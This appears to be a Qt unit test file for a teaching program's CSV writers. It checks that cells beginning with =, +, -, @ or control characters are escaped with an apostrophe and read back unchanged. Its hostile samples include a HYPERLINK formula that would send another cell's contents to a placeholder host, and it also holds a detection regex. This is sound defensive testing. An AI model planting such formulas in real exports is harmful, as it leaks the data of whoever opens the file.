// SPDX-License-Identifier: GPL-3.0-or-later
// SPDX-FileCopyrightText: The KUMIRO authors
//
// Every CSV the program writes, read back by the import: cells that a spreadsheet would run as
// formulas are written guarded, and every cell reads back as it was.
#include "check/resultsreport.h"
#include "convert/tableexport.h"
#include "convert/tablereader.h"
#include "problem/cp932codec.h"
#include "problem/csvrow.h"
#include "problem/stringlist.h"
#include "study/historycsv.h"

#include <QRegularExpression>
#include <QTest>

namespace {

// Parses the CSV bytes with the import's TableReader and collects each row's cells in order, so
// every writer is judged by what the import actually returns.
QList<QStringList> readBack(const QByteArray &csv)
{
    QList<QStringList> rows;
    TableReader::read(csv).forEachRow([&rows](const TableRow &row) { rows << row.cells; });
    return rows;
}

// Texts students and spreadsheets hand the teacher that would run as formulas.
const QStringList hostile {QStringLiteral("=1+2"),
    QStringLiteral("=HYPERLINK(\"http://x.example/?\"&C2,\"ok\")"), QStringLiteral("@SUM(A1)"),
    QStringLiteral("+81"), QStringLiteral("-2"), QStringLiteral("'=1+2")};

} // namespace

class TestCsvWriters : public QObject
{
    Q_OBJECT
private slots:
    void cellRoundTrip_data();
    void cellRoundTrip();
    void everyWriter_data();
    void everyWriter();
};

void TestCsvWriters::cellRoundTrip_data()
{
    QTest::addColumn<QString>("cell");
    QTest::addColumn<QByteArray>("written");

    // A cell that starts with =, +, -, @, a tab or a lone CR is written quoted with an apostrophe
    // in front, and reading back removes that apostrophe.
    QTest::addRow("formula") << "=1+2" << QByteArray("\"'=1+2\"");
    QTest::addRow("plus, minus, at") << "-2+@x" << QByteArray("\"'-2+@x\"");
    QTest::addRow("leading tab") << "\tx" << QByteArray("\"'\tx\"");
    QTest::addRow("leading CR") << "\r=x" << QByteArray("\"'\r=x\"");
    QTest::addRow("formula with quotes and a comma")
        << "=HYPERLINK(\"http://x.example/?\"&C2,\"ok\")"
        << QByteArray("\"'=HYPERLINK(\"\"http://x.example/?\"\"&C2,\"\"ok\"\")\"");
    // Apostrophes already followed by a formula character get one more, so reading back, which
    // drops one, returns the original: '=1+2 is written as ''=1+2.
    QTest::addRow("apostrophe before a formula") << "'=1+2" << QByteArray("\"''=1+2\"");
    QTest::addRow("two apostrophes before a formula") << "''@x" << QByteArray("\"'''@x\"");
    // Apostrophes that are not followed by a formula character are left alone and unquoted, so
    // reading back must not strip them either.
    QTest::addRow("genuine leading apostrophe") << "'til" << QByteArray("'til");
    QTest::addRow("apostrophe alone") << "'" << QByteArray("'");
    QTest::addRow("formula character later") << "a=b" << QByteArray("a=b");
    // Only the very first character decides the guard: a leading space gets no apostrophe, though
    // the writer still quotes the cell.
    QTest::addRow("space before a formula character") << " =1" << QByteArray("\" =1\"");
    // An empty cell writes nothing before the separator, so the whole row is ,x and CRLF.
    QTest::addRow("empty") << "" << QByteArray();
}

void TestCsvWriters::cellRoundTrip()
{
    QFETCH(QString, cell);
    QFETCH(QByteArray, written);

    // Each cell is written beside a plain second cell, so the row must be the written form plus ,x
    // and CRLF, and the reader must split it back into exactly those two cells.
    const QByteArray row = csvRow({cell, QStringLiteral("x")});
    QCOMPARE(row, written + ",x\r\n");
    const QList<QStringList> expected {{cell, QStringLiteral("x")}};
    QCOMPARE(readBack(row), expected);
}

void TestCsvWriters::everyWriter_data()
{
    QTest::addColumn<QByteArray>("csv");
    QTest::addColumn<QStringList>("cells");

    // Each writer gets the hostile texts in different fields; the cells column lists the texts
    // that must come back unchanged from that writer's output.
    StudentLog log;
    log.student = hostile[0];
    SentenceResult sentence;
    sentence.japanese = hostile[2];
    sentence.commonWrongAnswer = hostile[1];
    sentence.commonWrongCount = 1;
    // The class summary window saves this same text.
    QTest::addRow("class results") << ResultsReport::csv({log}, {sentence})
                                   << QStringList {hostile[0], hostile[1], hostile[2]};

    HistoryAnswer answer;
    // A fixed UTC time keeps the written row the same whatever the clock or time zone.
    answer.answeredAt = QDateTime(QDate(2026, 12, 16), QTime(9, 0), Qt::UTC);
    answer.filePath = hostile[0] + QStringLiteral(".kmd");
    answer.title = hostile[3];
    answer.japanese = hostile[5];
    // A leading space is not guarded but must still survive the round trip.
    answer.english = QStringLiteral(" leading space");
    answer.answer = hostile[1];
    answer.item = hostile[4];
    QTest::addRow("learning history") << historyCsv({answer})
                                      << QStringList {answer.filePath, hostile[1], hostile[3],
                                             hostile[4], hostile[5], answer.english};

    // The exporter takes CP932 lines, so every line is encoded first; the last expected cell is
    // checked only as the exporter's joined form of the word lines.
    StringList lines;
    lines.add(Cp932String::fromAscii("T"));
    for (const QString &line :
        {hostile[0] + QStringLiteral("/") + hostile[4], QStringLiteral("-5 is small."),
            QStringLiteral("is"), QStringLiteral("small"), QString(), QString(), QString(),
            QString(), QString(), QStringLiteral("."), QStringLiteral("-5")})
        lines.add(encodeCp932(line));
    QTest::addRow("exported problem file")
        << TableExport::exportLines(lines).csv
        << QStringList {hostile[0], hostile[4], "-5/ is/ small/.|"};
}

void TestCsvWriters::everyWriter()
{
    QFETCH(QByteArray, csv);
    QFETCH(QStringList, cells);

    // A cell starts after a separator or a line break (a CR that ends a line starts none);
    // quoted, the guard follows its quote.
    static const QRegularExpression live(QStringLiteral("(^|[,\\n])([=+\\-@\\t]|\\r(?!\\n))"));
    QVERIFY2(!live.match(QString::fromUtf8(csv)).hasMatch(), csv.constData());
    QStringList read;
    // Rows are flattened because only membership is checked, not the row or column where a text
    // lands.
    for (const QStringList &row : readBack(csv))
        read += row;
    for (const QString &cell : cells)
        QVERIFY2(read.contains(cell), qPrintable(read.join(QLatin1Char('|'))));
}

QTEST_GUILESS_MAIN(TestCsvWriters)
#include "tst_csvwriters.moc"
